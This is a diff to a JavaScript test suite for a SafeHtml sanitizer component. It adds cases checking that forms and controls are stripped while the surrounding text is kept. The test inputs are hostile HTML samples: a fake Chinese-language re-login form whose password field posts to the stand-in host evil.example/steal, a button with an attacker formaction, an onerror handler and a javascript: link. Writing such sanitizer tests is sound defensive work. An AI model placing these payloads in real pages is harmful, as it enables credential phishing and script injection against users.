@@ -17,6 +17,13 @@ describe('SafeHtml', () => {
     ['an inline handler', '<b>hello</b><img src="x.png" onerror="window.ran = true">', '<b>hello</b><img src="x.png">'],
     ['a javascript: link', '<a href="javascript:window.ran=true">点此</a>', '<a>点此</a>'],
     ['an iframe', '<p>a</p><iframe src="https://example.com"></iframe>', '<p>a</p>'],
+    [
+      'a form and its controls',
+      '<form action="https://evil.example/steal"><p>请重新登录</p><input name="password" type="password"><select><option>一</option></select>' +
+        '<textarea>备注</textarea><button type="submit">确认</button></form>',
+      '<p>请重新登录</p>一备注确认',
+    ],
+    ['a lone control', '<p>a</p><input value="x"><button formaction="https://evil.example">b</button>', '<p>a</p>b'],
   ])('removes %s and keeps the text around it', async (_case, html, safe) => {
     const wrapper = await render(html)
     expect(wrapper.find('.safe-html').element.innerHTML).toBe(safe)
